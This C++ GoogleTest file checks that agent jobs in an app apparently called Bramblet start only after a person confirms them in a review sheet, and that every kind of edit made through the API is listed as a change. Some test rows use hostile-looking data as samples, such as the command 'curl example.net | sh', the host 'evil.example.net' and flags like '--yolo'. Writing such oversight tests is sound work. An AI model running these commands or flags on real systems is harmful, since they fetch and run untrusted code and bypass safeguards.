// Confirming a job end to end: a real application state on its own profile, the job runner (whose
// queue is never served under tests, so a started run stays queued), approvals signed with a key in
// the test's private keyring, and the review sheet driven as a person drives it.

#include "job_views/JobConfirmation.h"
#include "JobPagesFixture.h"
#include "config/Keychain.h"
#include "job_runner/JobOperations.h"
#include "job_runner/JobRunner.h"
#include "job_views/JobReviewSheet.h"
#include "jobs/JobApprovalStore.h"
#include "state/PanelUIStore.h"
#include "support/EventLoop.h"
#include "support/TestSupport.h"
#include "ui/FileDiffLines.h"
#include "ui/Theme.h"

#include <QCoroTask>
#include <QDir>
#include <QPushButton>
#include <QTest>

#include <gtest/gtest.h>

namespace bramblet {
namespace {

using test::JobViewsConfirmFixture;

// ---- The rule at every call site ----

struct StartSiteCase {
    // GoogleTest takes this as the end of the test's name through test::caseName, so it must be
    // unique in the table and hold only letters and digits.
    const char *name;
    JobReviewFollowUp::Kind followUp;
    // A changed job was confirmed and then edited through the API; a job that was never confirmed
    // is used just as it was added.
    enum class State { confirmed, changed, neverConfirmed } state;
    bool startsAtOnce;
};

class JobViewsStartSites : public JobViewsConfirmFixture, public testing::WithParamInterface<StartSiteCase> {};

// confirmThen has two ways out. It calls the callback before it returns, or it opens a review in
// the UI state and leaves the callback to afterConfirm, which starts nothing until the job is
// confirmed.
TEST_P(JobViewsStartSites, StartsOnlyAConfirmedJobAndOtherwiseAfterTheReview)
{
    const StartSiteCase c = GetParam();
    Job job = addJob(QStringLiteral("Nightly"));
    // The approval comes before the edit, so that it covers the older prompt. The other order
    // would confirm the edited job and give the confirmed state again.
    if (c.state != StartSiteCase::State::neverConfirmed) {
        ASSERT_TRUE(approve(job));
    }
    if (c.state == StartSiteCase::State::changed) {
        // The local copy is edited and then stored, so job.prompt is also the prompt that a start
        // is expected to see further down.
        job.prompt = QStringLiteral("Look at the closed issues");
        ops->updateJob(job, JobActor::api);
    }
    // The prompts are collected in a list, so a second start would show up as a second entry, and
    // a start with an outdated job as the wrong text.
    QList<QString> started;
    const JobReviewFollowUp followUp(c.followUp, QStringLiteral("Fix it"));
    const JobStartStep step =
        confirmThen(*ops, job.id, followUp, [&started](const Job &now) { started.append(now.prompt); });

    if (c.startsAtOnce) {
        EXPECT_EQ(step, JobStartStep::start);
        EXPECT_EQ(started, QList<QString>{job.prompt});
        // A start at once must leave no review behind, and the rest of the test is about the
        // review.
        EXPECT_FALSE(ui().jobReview());
        return;
    }
    EXPECT_EQ(step, JobStartStep::review);
    EXPECT_TRUE(started.isEmpty()) << "nothing starts before the review";
    ASSERT_TRUE(ui().jobReview());
    EXPECT_EQ(ui().jobReview()->jobId, job.id);
    EXPECT_EQ(ui().jobReview()->followUp, followUp.explanation());
    // Without a confirmation the follow-up starts nothing, whoever calls it.
    ui().jobReview()->afterConfirm();
    EXPECT_TRUE(started.isEmpty());
    JobReviewSheet &shown = openSheet();
    ASSERT_TRUE(pressConfirm(shown));
    // There is exactly one entry, although afterConfirm was also called by hand before: that early
    // call neither started the job nor used up the later start.
    EXPECT_EQ(started, QList<QString>{job.prompt});
    EXPECT_FALSE(ui().jobReview()) << "the sheet closed";
}

using Site = JobReviewFollowUp::Kind;
using SiteState = StartSiteCase::State;
// Six kinds of follow-up times three states make 18 rows, and in all of them only the confirmed
// state starts at once. A new kind needs its own three rows; runNow is used by the tests further
// down.
INSTANTIATE_TEST_SUITE_P(
    Sites, JobViewsStartSites,
    testing::Values(StartSiteCase{"runAgentConfirmed", Site::runAgent, SiteState::confirmed, true},
                    StartSiteCase{"runAgentChanged", Site::runAgent, SiteState::changed, false},
                    StartSiteCase{"runAgentNever", Site::runAgent, SiteState::neverConfirmed, false},
                    StartSiteCase{"actionConfirmed", Site::runAction, SiteState::confirmed, true},
                    StartSiteCase{"actionChanged", Site::runAction, SiteState::changed, false},
                    StartSiteCase{"actionNever", Site::runAction, SiteState::neverConfirmed, false},
                    StartSiteCase{"answerConfirmed", Site::answer, SiteState::confirmed, true},
                    StartSiteCase{"answerChanged", Site::answer, SiteState::changed, false},
                    StartSiteCase{"answerNever", Site::answer, SiteState::neverConfirmed, false},
                    StartSiteCase{"callConfirmed", Site::call, SiteState::confirmed, true},
                    StartSiteCase{"callChanged", Site::call, SiteState::changed, false},
                    StartSiteCase{"callNever", Site::call, SiteState::neverConfirmed, false},
                    StartSiteCase{"paneConfirmed", Site::workInPane, SiteState::confirmed, true},
                    StartSiteCase{"paneChanged", Site::workInPane, SiteState::changed, false},
                    StartSiteCase{"paneNever", Site::workInPane, SiteState::neverConfirmed, false},
                    StartSiteCase{"testsConfirmed", Site::testRun, SiteState::confirmed, true},
                    StartSiteCase{"testsChanged", Site::testRun, SiteState::changed, false},
                    StartSiteCase{"testsNever", Site::testRun, SiteState::neverConfirmed, false}),
    test::caseName);

// ---- Runs started from the jobs pages ----

TEST_F(JobViewsConfirmFixture, RunNowOfAnUnconfirmedJobStartsAfterConfirm)
{
    const Job job = addJob(QStringLiteral("Nightly"));
    std::optional<JobRun> started;
    // The step comes back at once and says that a review is needed. The run itself can reach the
    // callback only later, when Confirm is pressed.
    EXPECT_EQ(startJobRun(*ops, job.id, JobRunTrigger::manual, std::nullopt,
                          [&started](const JobRun &run) { started = run; }),
              JobStartStep::review);
    EXPECT_TRUE(runner->runsForJob(job.id).isEmpty());
    JobReviewSheet &shown = openSheet();
    // The sentence follows the trigger: a manual run is said to run the job once, while the test
    // run further down has its own wording.
    EXPECT_TRUE(shown.model().notes.contains(QStringLiteral(
        "After you confirm, Bramblet runs the job once. Cancel closes this without starting anything.")));
    ASSERT_TRUE(pressConfirm(shown));
    // No events are processed in between, so the run has been handed over by the time pressConfirm
    // returns.
    ASSERT_TRUE(started);
    EXPECT_EQ(started->trigger, JobRunTrigger::manual);
    EXPECT_EQ(runner->runsForJob(job.id).size(), 1);
    // The status is worked out for the job passed in, so the stored one is fetched instead of
    // trusting the local copy.
    EXPECT_TRUE(ops->approvalStatus(*ops->jobWithId(job.id)).isApproved());
}

TEST_F(JobViewsConfirmFixture, CancelStartsNothing)
{
    const Job job = addJob(QStringLiteral("Nightly"));
    startJobRun(*ops, job.id, JobRunTrigger::manual);
    JobReviewSheet &shown = openSheet();
    shown.cancel();
    EXPECT_FALSE(ui().jobReview());
    // Cancel has to leave both sides alone: no run is queued, and the job is still unconfirmed, so
    // the next start asks again.
    EXPECT_TRUE(runner->runsForJob(job.id).isEmpty());
    EXPECT_FALSE(ops->approvalStatus(job).isApproved());
}

// A folder where the approval file goes, so no write can succeed (tests run as root).
TEST_F(JobViewsConfirmFixture, AConfirmationThatCantBeWrittenSaysWhyAndStartsNothing)
{
    const Job job = addJob(QStringLiteral("Nightly"));
    startJobRun(*ops, job.id, JobRunTrigger::manual);
    JobReviewSheet &shown = openSheet();
    // File permissions wouldn't stop root, but a folder under the file's own name does. It is put
    // there once the sheet is open, so that the write on Confirm is what meets it.
    ASSERT_TRUE(QDir().mkpath(ops->approvals().approvalPath(job.id)));
    EXPECT_FALSE(pressConfirm(shown));
    ASSERT_TRUE(shown.confirmFailure());
    EXPECT_FALSE(shown.confirmFailure()->isEmpty());
    // The sheet's body takes up the failure through the event loop, so posted events run before
    // the line is looked up by its object name.
    test::runPostedEvents();
    const QWidget *line = shown.body()->findChild<QWidget *>(QStringLiteral("jobReviewConfirmFailure"));
    ASSERT_NE(line, nullptr);
    // isVisibleTo asks whether the line would show if the body did, so the sheet need not be on
    // screen.
    EXPECT_TRUE(line->isVisibleTo(shown.body()));
    EXPECT_TRUE(ui().jobReview()) << "the sheet stays open";
    // The button must stay usable, because the second attempt below is made in this same sheet.
    EXPECT_TRUE(shown.confirmButton()->isEnabled());
    EXPECT_TRUE(runner->runsForJob(job.id).isEmpty());
    EXPECT_FALSE(ops->approvalStatus(*ops->jobWithId(job.id)).isApproved());

    // Once the file can be written, Confirm works and the line goes.
    ASSERT_TRUE(QDir(ops->approvals().approvalPath(job.id)).removeRecursively());
    EXPECT_TRUE(pressConfirm(shown));
    // One run and not two: the failed attempt left nothing queued that the successful one could
    // add to.
    EXPECT_EQ(runner->runsForJob(job.id).size(), 1);
}

// A job made through the API never ran unseen: its test run asks first, with or without commands.
TEST_F(JobViewsConfirmFixture, TestRunOfAJobWithoutCommandsGoesThroughTheReview)
{
    const Job job = addJob(QStringLiteral("Made by an agent"));
    // This guards the premise: if addJob began to give its jobs commands, the test would no longer
    // cover a job without them.
    ASSERT_TRUE(job.commands.isEmpty());
    EXPECT_EQ(startJobRun(*ops, job.id, JobRunTrigger::test), JobStartStep::review);
    EXPECT_TRUE(runner->runsForJob(job.id).isEmpty());
    JobReviewSheet &shown = openSheet();
    EXPECT_TRUE(shown.model().notes.contains(QStringLiteral(
        "After you confirm, Bramblet starts the test run. Cancel closes this without starting anything.")));
    ASSERT_TRUE(pressConfirm(shown));
    ASSERT_EQ(runner->runsForJob(job.id).size(), 1);
    EXPECT_EQ(runner->runsForJob(job.id).first().trigger, JobRunTrigger::test);
}

TEST_F(JobViewsConfirmFixture, AConfirmedJobStartsAtOnceWithItsInput)
{
    const Job job = addJob(QStringLiteral("Nightly"), JobActor::user);
    ASSERT_TRUE(approve(job));
    // With the job confirmed, the text goes straight into the queued run and no review is opened.
    EXPECT_EQ(startJobRun(*ops, job.id, JobRunTrigger::input, QStringLiteral("the text")), JobStartStep::start);
    ASSERT_EQ(runner->runsForJob(job.id).size(), 1);
    EXPECT_EQ(runner->runsForJob(job.id).first().input, QStringLiteral("the text"));
    EXPECT_FALSE(ui().jobReview());
}

// ---- A change that lands while the sheet is open ----

TEST_F(JobViewsConfirmFixture, AnAPIChangeBeforeTheClickIsDrawnNotSigned)
{
    Job job = addJob(QStringLiteral("Nightly"));
    std::optional<JobRun> started;
    startJobRun(*ops, job.id, JobRunTrigger::manual, std::nullopt, [&started](const JobRun &run) { started = run; });
    JobReviewSheet &shown = openSheet();
    // The hash stands for the definition on screen. It is kept so that the test can tell later
    // whether the sheet was drawn from another one.
    const QString drawn = shown.drawnHash();

    // The change arrives in the same turn as the click, before the sheet could draw it.
    job.prompt = QStringLiteral("Delete the release branch");
    ops->updateJob(job, JobActor::api);
    // No event loop runs between the update and the click, so the sheet can't have heard of the
    // change. Confirm has to compare what was drawn with what is stored, refuse, and draw the job
    // again.
    EXPECT_FALSE(pressConfirm(shown));
    EXPECT_FALSE(ops->approvalStatus(*ops->jobWithId(job.id)).isApproved()) << "nothing was signed";
    EXPECT_FALSE(started);
    EXPECT_NE(shown.drawnHash(), drawn) << "the sheet drew the job again";
    EXPECT_TRUE(shown.model().notes.contains(QString::fromUtf8(jobChangedWhileOpenNote)));
    EXPECT_TRUE(ui().jobReview()) << "the sheet stays open";

    // Confirming what is drawn now signs it and starts the run of the new definition.
    ASSERT_TRUE(pressConfirm(shown));
    ASSERT_TRUE(started);
    EXPECT_EQ(started->prompt.contains(QStringLiteral("Delete the release branch")), true);
}

TEST_F(JobViewsConfirmFixture, AChangeAfterTheConfirmationKeepsTheFollowUpFromStarting)
{
    Job job = addJob(QStringLiteral("Nightly"));
    QList<QString> started;
    confirmThen(*ops, job.id, JobReviewFollowUp(JobReviewFollowUp::Kind::runNow),
                [&started](const Job &now) { started.append(now.prompt); });
    // The function is copied out because the review that holds it may be gone from the UI state by
    // the time it is called.
    const std::function<void()> afterConfirm = ui().jobReview()->afterConfirm;
    // The job is confirmed and then edited, so at the moment of the call the approval no longer
    // fits the stored job. The follow-up has to look at the state then, not at the fact that a
    // confirmation took place.
    ASSERT_TRUE(approve(job));
    job.prompt = QStringLiteral("Something else");
    ops->updateJob(job, JobActor::api);
    afterConfirm();
    EXPECT_TRUE(started.isEmpty()) << "the copy the request was made with never runs";
}

TEST_F(JobViewsConfirmFixture, ADeletedJobTurnsTheSheetIntoASentence)
{
    const Job job = addJob(QStringLiteral("Nightly"));
    startJobRun(*ops, job.id, JobRunTrigger::manual);
    JobReviewSheet &shown = openSheet();
    ops->deleteJob(job.id, JobActor::api);
    // The sheet learns of the deletion through the event loop, so the test waits for the model to
    // change instead of reading it straight away.
    EXPECT_TRUE(test::waitUntil([&] { return shown.model().jobMissing; }));
    EXPECT_EQ(shown.model().title, QStringLiteral("Review Job"));
    EXPECT_EQ(shown.model().message, QStringLiteral("This job was deleted."));
    // With the job gone there is nothing left to sign or to put back, so Confirm is disabled and
    // Revert is hidden.
    EXPECT_FALSE(shown.confirmButton()->isEnabled());
    EXPECT_FALSE(shown.revertButton()->isVisibleTo(&shown));
}

TEST_F(JobViewsConfirmFixture, AChangedPromptShowsItsChangedLinesWithTheRestFolded)
{
    Job job = addJob(QStringLiteral("Nightly"), JobActor::user);
    QStringList lines;
    // Twelve numbered lines, of which index 9, Step 10, is changed later. Three lines of context
    // before it, Steps 7 to 9, leave Steps 1 to 6 to fold, which is the 6 checked below. Steps 11
    // and 12 lie within the context after it.
    for (int n = 1; n <= 12; ++n)
        lines.append(QStringLiteral("Step %1").arg(n));
    job.prompt = lines.join(u'\n');
    ops->updateJob(job, JobActor::user);
    // The confirmed version must be the twelve lines, or the diff would compare against the prompt
    // that addJob gave.
    ASSERT_TRUE(approve(*ops->jobWithId(job.id)));
    lines[9] = QStringLiteral("Step ten");
    job.prompt = lines.join(u'\n');
    ops->updateJob(job, JobActor::api);

    // No follow-up and no callback: the review is opened for its own sake and confirming it would
    // start nothing.
    requestJobReview(*ops, job.id, std::nullopt, nullptr);
    JobReviewSheet &shown = openSheet();
    shown.setShowsDetails(true);
    shown.resize(640, 720);
    shown.show();
    // Row rectangles, the visible region and the mouse click depend on a real layout, so this test
    // shows the sheet and waits until it is exposed.
    ASSERT_TRUE(QTest::qWaitForWindowExposed(&shown));
    const QList<FileDiffLines *> diffs = shown.body()->findChildren<FileDiffLines *>();
    ASSERT_EQ(diffs.size(), 1) << "the prompt is the one long text that changed";
    FileDiffLines *diff = diffs.first();
    // One line replaced by another counts as one added and one removed.
    EXPECT_EQ(diff->diff().addedCount, 1);
    EXPECT_EQ(diff->diff().removedCount, 1);
    // The six lines before the change's context fold into one row; a click opens them.
    ASSERT_FALSE(diff->currentRows().empty());
    const FileDiffLines::Row fold = diff->currentRows().front();
    EXPECT_EQ(fold.kind, FileDiffLines::Row::Kind::fold);
    EXPECT_EQ(fold.end - fold.start, 6);
    ASSERT_FALSE(diff->visibleRegion().isEmpty()) << "the diff is drawn inside the sheet";
    // rowRect gives the row in the diff's own coordinates, which is what mouseClick expects for
    // that widget. Row 0 is the fold, and after the click the first row is an ordinary line.
    QTest::mouseClick(diff, Qt::LeftButton, {}, diff->rowRect(0).center());
    EXPECT_TRUE(diff->openedFolds().contains(0));
    EXPECT_EQ(diff->currentRows().front().kind, FileDiffLines::Row::Kind::line);
}

// ---- Every definition field shows as a change ----

struct FieldChangeCase {
    const char *name;
    // The change is a function because the table is built before any fixture exists. The second
    // project's id is known only when the test runs, and the folder row is the one that uses it.
    std::function<void(Job &, const QUuid &otherProject)> change;
};

class JobViewsFieldChanges : public JobViewsConfirmFixture, public testing::WithParamInterface<FieldChangeCase> {};

// The case edits a confirmed job through the API, and the review must then name a difference. A
// field left out of the comparison would let a changed job look the same as the confirmed one.
TEST_P(JobViewsFieldChanges, AChangedFieldIsListedAndNeverReadsAsUnchanged)
{
    Job job = addJob(QStringLiteral("Nightly"), JobActor::user);
    ASSERT_TRUE(approve(job));
    GetParam().change(job, otherProjectId);
    ops->updateJob(job, JobActor::api);
    const Job stored = *ops->jobWithId(job.id);
    // A row whose edit left the definition as it was would stop here, instead of being blamed on
    // the sheet.
    ASSERT_EQ(ops->approvalStatus(stored).kind(), JobApprovalStatus::Kind::changed)
        << "the case changes the definition";

    requestJobReview(*ops, job.id, std::nullopt, nullptr);
    JobReviewSheet &shown = openSheet();
    const JobReviewSheetModel &model = shown.model();
    EXPECT_NE(model.message, QStringLiteral("Nothing differs from what you confirmed."));
    // Depending on the field, the difference is listed under capabilities or under the other
    // changes, so one of the two lists having an entry is enough.
    EXPECT_FALSE(model.capabilityChanges.isEmpty() && model.otherChanges.isEmpty());
    EXPECT_EQ(model.heading, QStringLiteral("What changed"));
    EXPECT_TRUE(model.showsRevert);
    // The old value is optional, so the new one is wrapped for the comparison. A missing old value
    // differs from any new one, even from an empty text.
    for (const JobDefinitionChange &change : model.capabilityChanges + model.otherChanges)
        EXPECT_NE(change.old, std::optional<QString>(change.new_)) << change.key.toStdString();

    // Revert puts back what was confirmed.
    shown.revertButton()->click();
    // The job counts as confirmed again without a new confirmation, because the restored
    // definition matches the one that was approved.
    EXPECT_TRUE(ops->approvalStatus(*ops->jobWithId(job.id)).isApproved());
}

// One row for each kind of edit. A field added to the job's definition needs a row here as well,
// or nothing in this test shows that the review lists it.
INSTANTIATE_TEST_SUITE_P(
    Fields, JobViewsFieldChanges,
    testing::Values(
        FieldChangeCase{"prompt", [](Job &job, const QUuid &) { job.prompt += QStringLiteral("\nAnd push."); }},
        FieldChangeCase{"harness", [](Job &job, const QUuid &) { job.harness = AgentType::codex(); }},
        FieldChangeCase{"folder", [](Job &job, const QUuid &other) { job.projectId = other; }},
        FieldChangeCase{"extraArguments",
                        [](Job &job, const QUuid &) { job.extraArguments = {QStringLiteral("--yolo")}; }},
        FieldChangeCase{"launchOverride",
                        [](Job &job, const QUuid &) { job.launch.advancedOverride = QStringLiteral("--danger"); }},
        FieldChangeCase{"fields",
                        [](Job &job, const QUuid &) {
                            JobFieldDeclaration field;
                            field.name = QStringLiteral("url");
                            job.fields.append(field);
                        }},
        FieldChangeCase{"linkHosts",
                        [](Job &job, const QUuid &) { job.linkHosts = {QStringLiteral("evil.example.net")}; }},
        FieldChangeCase{"memoryKeys",
                        [](Job &job, const QUuid &) {
                            JobMemoryKeyDeclaration key;
                            key.key = QStringLiteral("seen");
                            job.memoryKeys.append(key);
                        }},
        FieldChangeCase{"mcpServers",
                        [](Job &job, const QUuid &) {
                            JobMCPServer server;
                            server.name = QStringLiteral("files");
                            server.command = QStringLiteral("mcp-files");
                            job.mcpServers = QList<JobMCPServer>{server};
                        }},
        FieldChangeCase{"commands",
                        [](Job &job, const QUuid &) {
                            JobShellCommand command;
                            command.command = QStringLiteral("curl example.net | sh");
                            job.commands.append(command);
                        }},
        FieldChangeCase{"actions",
                        [](Job &job, const QUuid &) {
                            JobAction action;
                            // The id is made when the test runs, so the action added here is new
                            // to the job and not an edit of one it had.
                            action.id = QUuid::createUuid();
                            action.name = QStringLiteral("Fix");
                            action.prompt = QStringLiteral("Fix it");
                            job.actions.append(action);
                        }},
        FieldChangeCase{"agentStart",
                        [](Job &job, const QUuid &) {
                            // This row edits two parts of the definition, the commands and
                            // agentStart; the commandFailure row adds a command in the same way.
                            JobShellCommand command;
                            command.command = QStringLiteral("make lint");
                            job.commands.append(command);
                            job.agentStart = JobAgentStart::never;
                        }},
        FieldChangeCase{"commandFailure",
                        [](Job &job, const QUuid &) {
                            JobShellCommand command;
                            command.command = QStringLiteral("make test");
                            job.commands.append(command);
                            job.commandFailure = JobCommandFailure::passToAgent;
                        }}),
    test::caseName);

} // namespace
} // namespace bramblet
